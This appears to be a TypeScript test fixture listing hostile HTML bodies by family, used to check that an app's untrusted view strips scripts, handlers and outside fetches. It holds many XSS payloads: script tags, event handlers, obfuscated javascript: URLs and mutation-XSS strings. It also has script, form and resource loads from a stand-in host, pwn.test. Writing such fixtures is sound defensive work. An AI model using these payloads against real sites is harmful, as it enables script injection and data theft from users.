// Hostile answer bodies, by family, for the untrusted path. Every address a body could fetch
// or open carries "pwn"; every script it could run pushes onto top.__pwned.

const run = (name: string) => `(top.__pwned=top.__pwned||[]).push('${name}')`;
/**
 * The `.test` ending is reserved for testing and does not resolve in public DNS, so a request that
 * slips through reaches no real site. The host name holds the "pwn" marker, which lets a check
 * spot a leaked request or link by its text alone, and the path names the case: `/poster.png`
 * comes from a video poster, `/td.png` from a table cell background. A few bodies spell the host
 * out to use `https:` or a scheme-relative address, so a change of host has to be made there as
 * well.
 */
const far = 'http://pwn.test';
/**
 * Stretches an element over the whole viewport, above the app, in a colour that shows at once.
 * `fixed` with `inset:0` ties it to the window rather than to the answer's own box, and the
 * z-index is 2147483647, the largest signed 32-bit integer. The text goes inside double-quoted
 * `style` attributes, so it must not contain a double quote. It is shared by a popover, a dialog,
 * an svg and a plain div, since each of these could cover the screen by its own route if its style
 * survived.
 */
const cover = 'position:fixed;inset:0;z-index:2147483647;background:red';

/**
 * Each string is a complete body to be rendered by itself, and some are left unclosed on purpose
 * or nest tags wrongly to exercise the parser's repairs. Lists built with `flatMap` pair every
 * value with every tag: six class names and four tags give 24 bodies, such as a `p` whose class
 * and id are both `lv-splash`. Names given to `run` differ from case to case, so an entry like
 * `onerror-img` in `top.__pwned` points to one body. The code `run` returns has single quotes and
 * no spaces, so it fits both double-quoted attributes and the unquoted `onerror`.
 */
const families: Record<string, string[]> = {
  appClasses: ['lv-dialog-layer', 'lv-splash', 'ion-page', 'harness-bar', 'lv-html', 'ion-overlay']
    .flatMap((name) => ['p', 'div', 'a', 'table'].map((tag) => [name, tag] as const))
    .map(([name, tag]) => `<${tag} class="${name}" id="${name}">borrowed ${name}</${tag}>`),
  popovers: ['auto', 'manual', 'hint', ''].flatMap((kind) => [
    `<div popover="${kind}" id="pop-${kind}">popover</div><button popovertarget="pop-${kind}">open</button>`,
    `<p popover="${kind}" style="${cover}">popover open</p><b popovertarget="x" popovertargetaction="show">x</b>`,
  ]),
  dialogs: [
    '<dialog open>open dialog</dialog>',
    `<dialog open style="${cover}">covering dialog</dialog>`,
    '<dialog open><form method="dialog"><button>close</button></form></dialog>',
    '<div role="dialog" aria-modal="true">fake modal</div>',
  ],
  commands: ['show-modal', 'show-popover', 'toggle-popover', 'request-close'].map(
    (command) =>
      `<button commandfor="target-${command}" command="${command}">go</button>` +
      `<dialog id="target-${command}" popover>target</dialog>`,
  ),
  svgOutside: [
    '<svg width="10" height="10" style="overflow:visible"><rect x="-2000" y="-2000" width="5000" height="5000" fill="red"/></svg>',
    `<svg style="${cover}"><rect width="100%" height="100%"/></svg>`,
    '<svg width="10" height="10" overflow="visible"><circle cx="0" cy="-500" r="900"/></svg>',
    '<svg><foreignObject x="-500" y="-500" width="2000" height="2000"><div>far</div></foreignObject></svg>',
    '<svg viewBox="0 0 1 1" width="4000" height="4000" style="margin-top:-2000px"><rect width="1" height="1"/></svg>',
    '<svg><text x="0" y="-400" font-size="900">big</text></svg>',
  ],
  areas: ['https://pwn.test/area', `${far}/area`, `javascript:${run('area')}`, '#top'].map(
    (href, index) =>
      `<img src="https://images.example/map.png" usemap="#m${index}" width="300" height="80" alt="map">` +
      `<map name="m${index}"><area shape="rect" coords="0,0,300,80" href="${href}" target="_blank" alt="area"></map>`,
  ),
  svgLinks: [
    `<svg width="200" height="40"><a xlink:href="${far}/svg"><rect width="200" height="40"/></a></svg>`,
    `<svg width="200" height="40"><a href="${far}/svg2" target="_blank"><rect width="200" height="40"/></a></svg>`,
    `<svg width="200" height="40"><a xlink:href="javascript:${run('svg-a')}"><text y="20">t</text></a></svg>`,
    `<svg><a><animate attributeName="href" to="javascript:${run('animate')}"/><text y="20">x</text></a></svg>`,
  ],
  svgFetches: [
    `<svg><image href="${far}/image.png" width="10" height="10"/></svg>`,
    `<svg><image xlink:href="${far}/image2.png"/></svg>`,
    `<svg><filter id="f"><feImage href="${far}/fe.png"/></filter><rect filter="url(#f)" width="9" height="9"/></svg>`,
    `<svg><rect fill="url(${far}/fill.svg#p)" width="9" height="9"/></svg>`,
    `<svg><use href="${far}/use.svg#x"/></svg>`,
  ],
  inputs: [
    `<input type="image" src="${far}/input.png">`,
    `<form><input type="image" src="${far}/input2.png" formaction="${far}/go"></form>`,
    `<input type="text" autofocus onfocus="${run('input-focus')}">`,
  ],
  backgrounds: [
    `<table background="${far}/table.png"><tr><td>t</td></tr></table>`,
    `<table><tr><td background="${far}/td.png">t</td></tr></table>`,
    `<body background="${far}/body.png"><p>b</p></body>`,
    `<p style="background:url(${far}/style-bg.png)">bg</p>`,
  ],
  media: [
    `<video poster="${far}/poster.png"></video>`,
    `<video poster="${far}/poster2.png" controls width="400" height="400"></video>`,
    `<audio src="${far}/a.mp3" autoplay></audio>`,
    `<video src="${far}/v.mp4" autoplay muted></video>`,
    `<video><source src="${far}/s.mp4"></video>`,
    `<audio controls><track src="${far}/t.vtt"></audio>`,
    `<picture><source srcset="${far}/pic.png"><img alt="pic"></picture>`,
  ],
  scripts: [
    `<script>${run('script')}</script>`,
    `<script src="${far}/s.js"></script>`,
    `<script type="module">${run('module')}</script>`,
    `<svg><script>${run('svg-script')}</script></svg>`,
    `<noscript><p title="</noscript><img src=x onerror=${run('mxss')}>"></p></noscript>`,
    `<math><mtext><table><mglyph><style><img src=x onerror="${run('math')}">`,
    `<template><script>${run('template')}</script></template>`,
  ],
  handlers: [
    'onerror',
    'onload',
    'onmouseover',
    'onfocus',
    'onclick',
    'onpointerdown',
    'onanimationstart',
    'onbegin',
  ]
    .flatMap((event) => ['img', 'p', 'a'].map((tag) => [event, tag] as const))
    .map(
      ([event, tag]) =>
        `<${tag} src="x" tabindex="0" autofocus style="animation:spin 1s" ${event}="${run(`${event}-${tag}`)}">${event} ${tag}</${tag}>`,
    ),
  javascriptUrls: [
    'javascript:',
    'JaVaScRiPt:',
    ' javascript:',
    'java\tscript:',
    '&#106;avascript:',
    '&#x6A;avascript&colon;',
    'vbscript:',
    'data:text/html,<script>',
  ].map((scheme, index) => `<a href="${scheme}${run(`js-url-${index}`)}">js link ${index}</a>`),
  frames: [
    `<iframe src="${far}/frame"></iframe>`,
    `<iframe srcdoc="<script>${run('srcdoc')}</script>"></iframe>`,
    `<object data="${far}/object"></object>`,
    `<embed src="${far}/embed">`,
    `<frameset><frame src="${far}/frame2"></frameset>`,
    `<portal src="${far}/portal"></portal>`,
  ],
  meta: [
    `<meta http-equiv="refresh" content="0;url=${far}/refresh">`,
    `<meta http-equiv="refresh" content="0;url=javascript:${run('refresh')}">`,
    `<meta http-equiv="set-cookie" content="pwn=1">`,
  ],
  base: [
    `<base href="${far}/"><img src="relative.png" alt="rel">`,
    '<base target="_blank"><a href="#x">x</a>',
  ],
  forms: [
    `<form action="${far}/form"><button>send</button></form>`,
    `<form><button formaction="${far}/formaction">send</button></form>`,
    `<button form="f" formaction="${far}/outside">send</button>`,
    `<form action="javascript:${run('form')}"><input type="submit"></form>`,
    `<isindex action="${far}/isindex">`,
  ],
  styles: [
    '<style>body { display: none !important }</style>',
    `<style>@import url(${far}/import.css);</style>`,
    `<svg><style>* { background: url(${far}/svg-style.png) }</style></svg>`,
    `<link rel="stylesheet" href="${far}/link.css">`,
    `<link rel="prefetch" href="${far}/prefetch">`,
    `<style>.harness-bar { display: none }</style><p>hide the bar</p>`,
  ],
  css: [
    `<p style="width:expression(${run('expression')})">expression</p>`,
    `<p style="background:url(javascript:${run('css-js')})">css js</p>`,
    `<p style="behavior:url(${far}/x.htc)">behavior</p>`,
    `<p style="-moz-binding:url(${far}/x.xml#x)">binding</p>`,
    `<div style="${cover}">fixed cover</div>`,
    '<div style="position:absolute;top:-400px;left:0;width:412px;height:600px;background:red">absolute</div>',
    '<p style="margin-top:-2000px;transform:scale(40)">scaled</p>',
  ],
  images: [
    '<img src="https://images.example/ok.png" alt="ok">',
    `<img srcset="${far}/srcset.png 2x" alt="srcset">`,
    `<img src="${far}/plain-http.png" alt="http">`,
    `<img src="//pwn.test/scheme-relative.png" alt="relative">`,
    `<img src="data:image/svg+xml,<svg onload='${run('data-svg')}'/>" alt="data">`,
    `<a ping="${far}/ping" href="#x">ping</a>`,
  ],
  links: [
    '<a href="https://pwn.test/new-tab" target="_blank">new tab</a>',
    `<a href="${far}/download" download>download</a>`,
    `<a href="${far}/plain">plain link</a>`,
  ],
  limits: [
    `${'<blockquote>'.repeat(300)}deep${'</blockquote>'.repeat(300)}`,
    '<b>many</b>'.repeat(6000),
  ],
};

/**
 * Drops the family names and joins the lists in the order they are declared, 152 bodies as they
 * stand: the 24 borrowed classes come first, and the 300-deep nesting and the 6000 repeated
 * elements come last. A body's index therefore moves when something is added ahead of it, so a
 * position noted from one run may mean another body after an edit; new cases at the end leave
 * earlier positions alone. `readonly` stops callers from changing the list at compile time only.
 * The last two bodies are far larger than the others and test size rather than script or links.
 */
export const hostileBodies: readonly string[] = Object.values(families).flat();

/** Trusted bodies with links the view must make inert all the same. */
export const trustedLinks = [
  '<img src="assets/placeholder.png" usemap="#trusted" width="300" height="80" alt="trusted map">' +
    `<map name="trusted"><area shape="rect" coords="0,0,300,80" href="${far}/trusted-area" target="_blank" alt="trusted area"></map>`,
  `<svg width="300" height="40"><a xlink:href="${far}/trusted-svg"><rect width="300" height="40"/></a></svg>`,
  `<svg width="300" height="40"><a href="${far}/trusted-svg2" target="_blank"><rect width="300" height="40"/></a></svg>`,
].join('');
